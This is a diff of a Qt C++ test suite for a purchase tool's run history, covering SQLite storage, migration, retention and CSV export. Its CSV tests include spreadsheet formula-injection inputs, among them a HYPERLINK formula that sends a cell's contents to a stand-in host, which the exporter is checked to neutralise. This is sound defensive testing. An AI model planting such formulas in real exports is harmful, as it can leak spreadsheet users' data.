@@ -1,13 +1,16 @@
-// The run history: records in a real SQLite file, newest first with day and state filters,
-// retention, a read-only database that loses records without stopping anything, and the CSV export.
+// The run history in its own SQLite file beside the links file: records newest first with day and
+// state filters, the counts per day and state, retention in slices, the writer thread and its
+// losses, the move of records an older version kept in the links file, and the CSV export.
 
 #include "history/ApplyHistory.h"
 #include "history/ApplyHistoryCsv.h"
+#include "history/ApplyHistoryWriter.h"
 
 #include <QDir>
 #include <QFile>
 #include <QSignalSpy>
 #include <QSqlDatabase>
+#include <QSqlError>
 #include <QSqlQuery>
 #include <QTemporaryDir>
 #include <QTest>
@@ -17,21 +20,26 @@ class TestApplyHistory : public QObject
     Q_OBJECT
 
 private:
-    QTemporaryDir m_dir;
-    QString dbPath() const { return m_dir.filePath(QStringLiteral("history.db")); }
+    std::unique_ptr<QTemporaryDir> m_dir;
+    QString linksPath() const { return m_dir->filePath(QStringLiteral("links.db")); }
+    QString historyPath() const { return m_dir->filePath(QStringLiteral("history.db")); }
 
-    bool openDatabase(bool readOnly)
+    // The links file on the default connection, as the kit opens it.
+    bool openLinks()
     {
-        closeDatabase();
+        closeLinks();
         QSqlDatabase db = QSqlDatabase::addDatabase(QStringLiteral("QSQLITE"));
-        db.setDatabaseName(dbPath());
-        if (readOnly)
-            db.setConnectOptions(QStringLiteral("QSQLITE_OPEN_READONLY"));
-        return db.open();
+        db.setDatabaseName(linksPath());
+        if (!db.open())
+            return false;
+        QSqlQuery(
+            QStringLiteral("create table if not exists tbProduct(mid integer primary key autoincrement,murl vchar)"));
+        return true;
     }
 
-    void closeDatabase()
+    static void closeLinks()
     {
+        ApplyHistoryStore::close();
         if (!QSqlDatabase::contains(QSqlDatabase::defaultConnection))
             return;
         QSqlDatabase::database(QSqlDatabase::defaultConnection, false).close();
@@ -61,18 +69,84 @@ private:
         return result;
     }
 
+    // The old layout: the records in the links file, as an older version of the program kept them.
+    static void addOldRecords(const QSqlDatabase& db, int count, int firstId)
+    {
+        // One time base for every call, so a copy made by one call equals the original of another.
+        static const qint64 base = QDateTime::currentDateTime().addDays(-3).toMSecsSinceEpoch();
+        QSqlQuery query(db);
+        QVERIFY(query.exec(QStringLiteral(
+            "create table if not exists tbApplyLog (hid integer primary key autoincrement, htime integer not null, "
+            "haccount vchar, htab vchar, hurl vchar, htitle vchar, hcaption vchar, hstate vchar, hproduct vchar, "
+            "hpass integer)")));
+        QVERIFY(
+            query.prepare(QStringLiteral("insert into tbApplyLog (hid, htime, haccount, htab, hurl, htitle, "
+                                         "hcaption, hstate, hproduct, hpass) values (?, ?, ?, ?, ?, ?, ?, ?, ?, ?)")));
+        for (int i = 0; i < count; ++i) {
+            const int id = firstId + i;
+            query.addBindValue(id);
+            query.addBindValue(base + id * 1000);
+            query.addBindValue(QStringLiteral("demo"));
+            query.addBindValue(QStringLiteral("枚举抢购"));
+            query.addBindValue(QStringLiteral("http://127.0.0.1/item/%1.html").arg(id));
+            query.addBindValue(QStringLiteral("old %1").arg(id));
+            query.addBindValue(QStringLiteral("我要抢购"));
+            query.addBindValue(QStringLiteral("正在抢购(第1次)"));
+            query.addBindValue(id % 3 == 0 ? QStringLiteral("已抢购") : QStringLiteral("还有机会"));
+            query.addBindValue(1);
+            QVERIFY2(query.exec(), qPrintable(query.lastError().text()));
+        }
+    }
+
+    static QStringList linksIn(const QSqlDatabase& db)
+    {
+        QStringList links;
+        QSqlQuery query(QStringLiteral("select murl from tbProduct order by mid"), db);
+        while (query.next())
+            links << query.value(0).toString();
+        return links;
+    }
+
+    static int oldRecordCount()
+    {
+        QSqlQuery query(QSqlDatabase::database());
+        if (!query.exec(QStringLiteral("select count(*) from tbApplyLog")) || !query.next())
+            return -1;
+        return query.value(0).toInt();
+    }
+
 private slots:
     void init()
     {
-        QFile::remove(dbPath());
-        QVERIFY(openDatabase(false));
+        m_dir = std::make_unique<QTemporaryDir>();
+        QVERIFY(openLinks());
         QVERIFY(ApplyHistoryStore().prepare());
         QVERIFY(ApplyHistoryStore().prepare()); // again at every start: no harm
     }
 
-    void cleanupTestCase() { closeDatabase(); }
+    void cleanup()
+    {
+        closeLinks();
+        m_dir.reset();
+    }
 
-    void newestFirstWithFilters()
+    // Its own file beside the links, private to the user, in WAL mode.
+    void historyHasItsOwnPrivateFile()
+    {
+        QCOMPARE(ApplyHistoryStore::openFilePath(), historyPath());
+        QVERIFY(ApplyHistoryStore().add(record(QDateTime::currentDateTime(), QStringLiteral("x"), QString())));
+        QVERIFY(!QSqlDatabase::database().tables().contains(ApplyHistoryStore::tableName()));
+        for (const QString& file : {historyPath(), historyPath() + QStringLiteral("-wal")}) {
+            QVERIFY2(QFileInfo::exists(file), qPrintable(file));
+            QCOMPARE(
+                QFile::permissions(file) & ~(QFile::ReadUser | QFile::WriteUser), QFile::ReadOwner | QFile::WriteOwner);
+        }
+        QSqlQuery mode(QStringLiteral("pragma journal_mode"), ApplyHistoryStore().database());
+        QVERIFY(mode.next());
+        QCOMPARE(mode.value(0).toString(), QStringLiteral("wal"));
+    }
+
+    void newestFirstWithFiltersAndCounts()
     {
         ApplyHistoryStore store;
         const QDateTime today(QDate::currentDate(), QTime(10, 0));
@@ -101,50 +175,178 @@ private slots:
         QVERIFY(store.load(today.date().addDays(1)).isEmpty());
         QCOMPARE(store.days(), QList<QDate>({today.date(), yesterday.date()}));
         QCOMPARE(store.productStates(), QStringList({QStringLiteral("即将上线"), QStringLiteral("已抢购")}));
+
+        QCOMPARE(store.count(ApplyFilter()), 4);
+        QCOMPARE(store.count(ApplyFilter {today.date(), QString()}), 3);
+        QCOMPARE(store.count(ApplyFilter {QDate(), QStringLiteral("已抢购")}), 2);
+        const QList<ApplyHistoryStore::DayCount> counts = store.dayCounts(ApplyFilter());
+        QCOMPARE(counts.size(), 4);
+        QCOMPARE(counts.at(0).day, yesterday.date());
+        QCOMPARE(counts.at(0).productState, QStringLiteral("已抢购"));
+        QCOMPARE(counts.at(0).count, 1);
+        QCOMPARE(counts.at(1).day, today.date());
+        QCOMPARE(counts.at(1).productState, QString()); // the record without a state
     }
 
-    void retentionRemovesOldRecords()
+    // Old records go a slice at a time; the counts per day follow the records.
+    void retentionRemovesOldRecordsInSlices()
     {
         ApplyHistoryStore store;
         const QDateTime now = QDateTime::currentDateTime();
         QVERIFY(store.add(record(now.addDays(-200), QStringLiteral("old"), QStringLiteral("已抢购"))));
+        QVERIFY(store.add(record(now.addDays(-150), QStringLiteral("older"), QStringLiteral("已抢购"))));
         QVERIFY(store.add(record(now.addDays(-90).addSecs(-60), QStringLiteral("just too old"), QString())));
         QVERIFY(store.add(record(now.addDays(-90).addSecs(60), QStringLiteral("just kept"), QString())));
         QVERIFY(store.add(record(now, QStringLiteral("new"), QString())));
-        QCOMPARE(store.removeOlderThan(90, now), 2);
+        QCOMPARE(store.removeOlderThan(90, now, 2), 2);
+        QCOMPARE(titles(store.load()), QStringList({"new", "just kept", "just too old"}));
+        QCOMPARE(store.removeOlderThan(90, now, 2), 1);
+        QCOMPARE(store.removeOlderThan(90, now, 2), 0);
         QCOMPARE(titles(store.load()), QStringList({"new", "just kept"}));
-        QCOMPARE(store.removeOlderThan(90, now), 0);
-        QCOMPARE(store.removeOlderThan(1, now), 1);
+        QCOMPARE(store.count(ApplyFilter()), 2);
+        QVERIFY(!store.productStates().contains(QStringLiteral("已抢购")));
+        QCOMPARE(store.days().size(), 2);
+
+        // The writer does the same on its own thread.
+        QSignalSpy pruned(ApplyHistoryWriter::instance(), &ApplyHistoryWriter::pruned);
+        ApplyHistoryWriter::instance()->removeOlderThan(1);
+        QTRY_COMPARE(pruned.count(), 1);
+        QCOMPARE(pruned.first().first().toInt(), 1);
         QCOMPARE(titles(store.load()), QStringList({"new"}));
     }
 
-    // A database that cannot be written loses the records; the first loss of each run is reported once.
-    void readOnlyDatabaseLosesRecordsQuietly()
+    // Records go through the writer thread; a write that fails loses them, said once per run.
+    void recorderWritesAndReportsLossOncePerRun()
     {
-        QVERIFY(openDatabase(true));
         ApplyHistoryRecorder recorder(QStringLiteral("自定义抢购"));
         QSignalSpy lost(&recorder, &ApplyHistoryRecorder::recordLost);
-        QSignalSpy recorded(&recorder, &ApplyHistoryRecorder::recorded);
+        QSignalSpy written(ApplyHistoryWriter::instance(), &ApplyHistoryWriter::written);
         recorder.beginRun();
-        QVERIFY(!recorder.record(record(QDateTime::currentDateTime(), QStringLiteral("x"), QString())));
-        QVERIFY(!recorder.record(record(QDateTime::currentDateTime(), QStringLiteral("y"), QString())));
+        recorder.record(record(QDateTime(), QStringLiteral("w"), QString()));
+        QVERIFY(recorder.flush());
+        QCOMPARE(written.count(), 1);
+        QCOMPARE(lost.count(), 0);
+
+        // A full disk, as SQLite would report it.
+        QSqlQuery fault(ApplyHistoryStore().database());
+        QVERIFY(fault.exec(QStringLiteral("create trigger fail_insert before insert on tbApplyLog begin "
+                                          "select raise(abort, 'database or disk is full'); end")));
+        recorder.record(record(QDateTime::currentDateTime(), QStringLiteral("x"), QString()));
+        recorder.record(record(QDateTime::currentDateTime(), QStringLiteral("y"), QString()));
+        QVERIFY(recorder.flush());
         QCOMPARE(recorder.lostInRun(), 2);
         QCOMPARE(lost.count(), 1);
         QCOMPARE(lost.first().first().toString(), ApplyHistoryRecorder::lostMessage());
-        QCOMPARE(recorded.count(), 0);
         recorder.beginRun();
-        QVERIFY(!recorder.record(record(QDateTime::currentDateTime(), QStringLiteral("z"), QString())));
+        recorder.record(record(QDateTime::currentDateTime(), QStringLiteral("z"), QString()));
+        QVERIFY(recorder.flush());
         QCOMPARE(lost.count(), 2);
+        QCOMPARE(recorder.lostInRun(), 1);
 
-        // Written again once the database can be written.
-        QVERIFY(openDatabase(false));
+        QVERIFY(fault.exec(QStringLiteral("drop trigger fail_insert")));
         recorder.beginRun();
-        QVERIFY(recorder.record(record(QDateTime(), QStringLiteral("w"), QString())));
-        QCOMPARE(recorded.count(), 1);
+        recorder.record(record(QDateTime(), QStringLiteral("v"), QString()));
+        QVERIFY(recorder.flush());
         const QList<ApplyRecord> stored = ApplyHistoryStore().load();
-        QCOMPARE(titles(stored), QStringList({"w"}));
+        QCOMPARE(titles(stored), QStringList({"v", "w"}));
         QCOMPARE(stored.first().tab, QStringLiteral("自定义抢购"));
         QVERIFY(qAbs(stored.first().time.secsTo(QDateTime::currentDateTime())) < 600);
+        QCOMPARE(lost.count(), 2);
+    }
+
+    // Records still queued when the writer ends (the program closing) are written first.
+    void queuedRecordsAreWrittenWhenClosing()
+    {
+        ApplyHistoryRecorder recorder(QStringLiteral("枚举抢购"));
+        recorder.beginRun();
+        for (int i = 0; i < 500; ++i)
+            recorder.record(record(QDateTime::currentDateTime(), QStringLiteral("r%1").arg(i), QString()));
+        // The store's file changes only after everything queued for the old one is written.
+        ApplyHistoryStore::close();
+        QVERIFY(ApplyHistoryStore().prepare());
+        QCOMPARE(ApplyHistoryStore().count(ApplyFilter()), 500);
+    }
+
+    // The move from the links file: once, ids and contents kept, the links untouched.
+    void recordsMoveOnceFromTheLinksFile()
+    {
+        ApplyHistoryStore::close();
+        QFile::remove(historyPath());
+        QSqlDatabase links = QSqlDatabase::database();
+        QSqlQuery(QStringLiteral("insert into tbProduct(murl) values('http://h/item/1.html')"), links);
+        QSqlQuery(QStringLiteral("insert into tbProduct(murl) values('http://h/item/2.html')"), links);
+        addOldRecords(links, 300, 1);
+
+        QVERIFY(ApplyHistoryStore().prepare());
+        QVERIFY(!links.tables().contains(ApplyHistoryStore::tableName()));
+        QCOMPARE(linksIn(links), QStringList({"http://h/item/1.html", "http://h/item/2.html"}));
+        ApplyHistoryStore store;
+        QCOMPARE(store.count(ApplyFilter()), 300);
+        const QList<ApplyRecord> moved = store.load();
+        QCOMPARE(moved.size(), 300);
+        QCOMPARE(moved.first().id, 300);
+        QCOMPARE(moved.first().title, QStringLiteral("old 300"));
+        QCOMPARE(moved.last().link, QStringLiteral("http://127.0.0.1/item/1.html"));
+        QCOMPARE(store.count(ApplyFilter {QDate(), QStringLiteral("已抢购")}), 100);
+
+        // A second start: nothing to move, nothing doubled; new records go on after the old ids.
+        ApplyHistoryStore::close();
+        QVERIFY(ApplyHistoryStore().prepare());
+        QCOMPARE(store.count(ApplyFilter()), 300);
+        QVERIFY(store.add(record(QDateTime::currentDateTime(), QStringLiteral("new"), QString())));
+        QCOMPARE(store.load().first().id, 301);
+        QCOMPARE(linksIn(links), QStringList({"http://h/item/1.html", "http://h/item/2.html"}));
+    }
+
+    // A start that ended after the copy but before the removal from the links file: the next start
+    // finds the records on both sides and neither doubles nor loses one. A record whose id was taken
+    // by another one meanwhile keeps its content under a new id.
+    void interruptedMoveNeitherDoublesNorLoses()
+    {
+        ApplyHistoryStore store;
+        QSqlDatabase links = QSqlDatabase::database();
+        addOldRecords(links, 200, 1);
+        // The copy that had been made: the first 150 of them, and one record written since under id 200.
+        addOldRecords(store.database(), 150, 1);
+        ApplyRecord since = record(QDateTime::currentDateTime(), QStringLiteral("since"), QString());
+        QSqlQuery taken(store.database());
+        QVERIFY(taken.exec(QStringLiteral("insert into tbApplyLog (hid, htime, htitle, hproduct) values "
+                                          "(200, %1, 'since', '')")
+                               .arg(since.time.toMSecsSinceEpoch())));
+        QSqlQuery(QStringLiteral("insert into tbProduct(murl) values('http://h/item/9.html')"), links);
+        QCOMPARE(oldRecordCount(), 200);
+
+        ApplyHistoryStore::close();
+        QVERIFY(ApplyHistoryStore().prepare());
+        QVERIFY(!links.tables().contains(ApplyHistoryStore::tableName()));
+        const QList<ApplyRecord> all = store.load();
+        QCOMPARE(all.size(), 201);
+        QStringList seen = titles(all);
+        seen.removeDuplicates();
+        QCOMPARE(seen.size(), 201);
+        for (int id = 1; id <= 200; ++id)
+            QVERIFY2(seen.contains(QStringLiteral("old %1").arg(id)), qPrintable(QString::number(id)));
+        QVERIFY(seen.contains(QStringLiteral("since")));
+        QCOMPARE(store.count(ApplyFilter()), 201);
+        QCOMPARE(linksIn(links), QStringList({"http://h/item/9.html"}));
+    }
+
+    // A history file that is no database is set aside; a busy or healthy one never is.
+    void damagedHistoryFileIsSetAside()
+    {
+        ApplyHistoryStore::close();
+        for (const char* suffix : {"", "-wal", "-shm"})
+            QFile::remove(historyPath() + QLatin1String(suffix));
+        QFile file(historyPath());
+        QVERIFY(file.open(QIODevice::WriteOnly));
+        file.write(QByteArray(8192, '\x5a'));
+        file.close();
+        QVERIFY(ApplyHistoryStore().prepare());
+        const QStringList aside = QDir(m_dir->path()).entryList({QStringLiteral("history.db.damaged-*")});
+        QCOMPARE(aside.size(), 1);
+        QCOMPARE(QFileInfo(m_dir->filePath(aside.first())).size(), qint64(8192));
+        QVERIFY(ApplyHistoryStore().add(record(QDateTime::currentDateTime(), QStringLiteral("after"), QString())));
+        QCOMPARE(ApplyHistoryStore().count(ApplyFilter()), 1);
     }
 
     void csvField_data()
@@ -159,6 +361,17 @@ private slots:
         QTest::newRow("CR LF") << QStringLiteral("a\r\nb") << QStringLiteral("\"a\r\nb\"");
         QTest::newRow("all of them") << QStringLiteral("a,\"b\"\nc") << QStringLiteral("\"a,\"\"b\"\"\nc\"");
         QTest::newRow("semicolon and apostrophe") << QStringLiteral("a;b'c") << QStringLiteral("a;b'c");
+        // What a spreadsheet would run as a formula starts with an apostrophe.
+        QTest::newRow("= hyperlink") << QStringLiteral("=HYPERLINK(\"http://x/?a=\"&B2,\"领取\")")
+                                     << QStringLiteral("\"'=HYPERLINK(\"\"http://x/?a=\"\"&B2,\"\"领取\"\")\"");
+        QTest::newRow("+") << QStringLiteral("+1+1") << QStringLiteral("'+1+1");
+        QTest::newRow("-") << QStringLiteral("-2+3") << QStringLiteral("'-2+3");
+        QTest::newRow("@") << QStringLiteral("@SUM(1)") << QStringLiteral("'@SUM(1)");
+        QTest::newRow("tab") << QStringLiteral("\t=1+1") << QStringLiteral("'\t=1+1");
+        QTest::newRow("carriage return") << QStringLiteral("\r=1") << QStringLiteral("\"'\r=1\"");
+        QTest::newRow("= alone") << QStringLiteral("=") << QStringLiteral("'=");
+        QTest::newRow("= not first") << QStringLiteral("a=1+1") << QStringLiteral("a=1+1");
+        QTest::newRow("blank then =") << QStringLiteral(" =1") << QStringLiteral(" =1");
     }
 
     void csvField()
@@ -180,7 +393,7 @@ private slots:
                            "2026-05-01 09:30:05,demo,枚举抢购,http://127.0.0.1/item/1.html,"
                            "\"面霜,\"\"大瓶\"\"\n新款\",抢购成功,正在抢购(第3次),已抢购,3\r\n"));
 
-        const QString path = m_dir.filePath(QStringLiteral("记录.csv"));
+        const QString path = m_dir->filePath(QStringLiteral("记录.csv"));
         QString error;
         QVERIFY(ApplyHistoryCsv::write(path, {r}, &error));
         QVERIFY(error.isEmpty());
@@ -189,26 +402,75 @@ private slots:
         QCOMPARE(file.readAll(), csv);
     }
 
+    // The streamed export writes what the query gives, page by page; cancelled, it leaves nothing,
+    // not even over an older file of the same name.
+    void streamedExportAndCancel()
+    {
+        QList<ApplyRecord> records;
+        const QDateTime start = QDateTime::currentDateTime().addSecs(-5000);
+        for (int i = 0; i < 5000; ++i)
+            records << record(
+                start.addSecs(i), QStringLiteral("=t%1").arg(i), i % 2 ? QStringLiteral("已抢购") : QString());
+        QVERIFY(ApplyHistoryStore().addAll(records));
+
+        const QString path = m_dir->filePath(QStringLiteral("all.csv"));
+        QList<qint64> steps;
+        QString error;
+        qint64 written = 0;
+        QSqlQuery query = ApplyHistoryStore().select(ApplyFilter(), QString(), true);
+        QVERIFY(ApplyHistoryCsv::writeQuery(
+            path, query,
+            [&](qint64 n) {
+                steps << n;
+                return true;
+            },
+            &error, &written));
+        QCOMPARE(written, 5000);
+        QCOMPARE(steps, QList<qint64>({2000, 4000}));
+        QFile file(path);
+        QVERIFY(file.open(QIODevice::ReadOnly));
+        const QByteArray whole = file.readAll();
+        file.close();
+        QCOMPARE(whole, ApplyHistoryCsv::toCsv(ApplyHistoryStore().load()));
+        QVERIFY(whole.contains("'=t4999"));
+
+        const QString other = m_dir->filePath(QStringLiteral("cancelled.csv"));
+        QSqlQuery again = ApplyHistoryStore().select(ApplyFilter(), QString(), true);
+        QVERIFY(!ApplyHistoryCsv::writeQuery(
+            other, again, [](qint64 n) { return n < 2000; }, &error, &written));
+        QVERIFY(error.isEmpty());
+        QVERIFY(!QFileInfo::exists(other));
+        // Over an older export: that one stays as it was.
+        QSqlQuery third = ApplyHistoryStore().select(ApplyFilter(), QString(), true);
+        QVERIFY(!ApplyHistoryCsv::writeQuery(
+            path, third, [](qint64) { return false; }, &error, &written));
+        QVERIFY(file.open(QIODevice::ReadOnly));
+        QCOMPARE(file.readAll(), whole);
+        QCOMPARE(QDir(m_dir->path()).entryList({QStringLiteral("*.csv*")}), QStringList({"all.csv"}));
+    }
+
     void unwritablePathLeavesNothing_data()
     {
-        QTest::addColumn<QString>("path");
-        QTest::newRow("missing folder") << m_dir.filePath(QStringLiteral("no/such/folder/a.csv"));
-        QTest::newRow("a folder") << m_dir.filePath(QStringLiteral("folder"));
+        QTest::addColumn<QString>("name");
+        QTest::newRow("missing folder") << QStringLiteral("no/such/folder/a.csv");
+        QTest::newRow("a folder") << QStringLiteral("folder");
         QTest::newRow("system folder") << QStringLiteral("/proc/korvel-history.csv");
         QTest::newRow("no name") << QString();
     }
 
     void unwritablePathLeavesNothing()
     {
-        QFETCH(QString, path);
-        QDir(m_dir.path()).mkpath(QStringLiteral("folder"));
-        const QStringList before = QDir(m_dir.path()).entryList(QDir::AllEntries | QDir::NoDotAndDotDot | QDir::Hidden);
+        QFETCH(QString, name);
+        const QString path = name.startsWith(QLatin1Char('/')) || name.isEmpty() ? name : m_dir->filePath(name);
+        QDir(m_dir->path()).mkpath(QStringLiteral("folder"));
+        const QStringList before
+            = QDir(m_dir->path()).entryList(QDir::AllEntries | QDir::NoDotAndDotDot | QDir::Hidden);
         QString error;
         QVERIFY(!ApplyHistoryCsv::write(
             path, {record(QDateTime::currentDateTime(), QStringLiteral("t"), QString())}, &error));
         QVERIFY2(error.startsWith(QStringLiteral("无法保存到 ")), qPrintable(error));
-        QCOMPARE(QDir(m_dir.path()).entryList(QDir::AllEntries | QDir::NoDotAndDotDot | QDir::Hidden), before);
-        QVERIFY(QDir(m_dir.filePath(QStringLiteral("folder"))).isEmpty());
+        QCOMPARE(QDir(m_dir->path()).entryList(QDir::AllEntries | QDir::NoDotAndDotDot | QDir::Hidden), before);
+        QVERIFY(QDir(m_dir->filePath(QStringLiteral("folder"))).isEmpty());
     }
 };
 
